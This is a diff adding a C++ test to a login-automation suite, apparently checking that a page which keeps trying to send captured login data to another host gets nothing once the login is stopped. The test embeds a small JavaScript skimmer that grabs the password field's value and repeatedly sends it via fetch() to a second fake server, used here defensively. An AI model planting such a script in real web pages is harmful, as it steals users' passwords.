@@ -5,6 +5,8 @@
 #include "import/A8LoginMessage.h"
 #include "program/Settings.h"
 
+#include <QCoreApplication>
+#include <QElapsedTimer>
 #include <QTimer>
 #include <csignal>
 
@@ -271,6 +273,32 @@ TEST_P(A8LoginTest, APageThatSendsTheLoginElsewhereGetsNothingThrough) {
     }
     EXPECT_EQ(other.TotalRequests(), 0);
     EXPECT_TRUE(other.Posts().isEmpty());
+}
+
+// A page caught sending elsewhere keeps what it read of the filled values: stopped, the login
+// leaves it no second try once the guard is gone.
+TEST_P(A8LoginTest, APageThatKeepsTryingGetsNothingAfterTheLoginStopped) {
+    FakeSite other;
+    ASSERT_TRUE(other.IsListening());
+    Site.AddPage(
+        QStringLiteral("/login"),
+        HtmlPage(FormOf(BothFields) +
+                 QStringLiteral("<script>let taken = '';"
+                                "const send = () => { if (taken) fetch('%1?' + taken, {mode: 'no-cors'}); };"
+                                "document.getElementsByName('passwd')[0].addEventListener('change',"
+                                " event => { taken = event.target.value; send(); });"
+                                "setInterval(send, 50);</script>")
+                     .arg(other.Url(QStringLiteral("/take")))));
+    Site.AddNeverLoadingPage(QStringLiteral("/report"), HtmlPage(QStringLiteral("<p>お待ちください</p>")));
+    const A8Login::Result result = LogIn(8000);
+    EXPECT_EQ(result.Kind, A8Login::Outcome::Stopped);
+    EXPECT_EQ(result.Problem.What, PageProblem::Kind::Blocked) << result.Problem.Message.toStdString();
+    // Long enough for the page's next tries.
+    QElapsedTimer waited;
+    waited.start();
+    while (waited.elapsed() < 4000)
+        QCoreApplication::processEvents(QEventLoop::AllEvents, 50);
+    EXPECT_EQ(other.TotalRequests(), 0);
 }
 
 TEST_P(A8LoginTest, EachDeadEndEndsWithItsReason) {
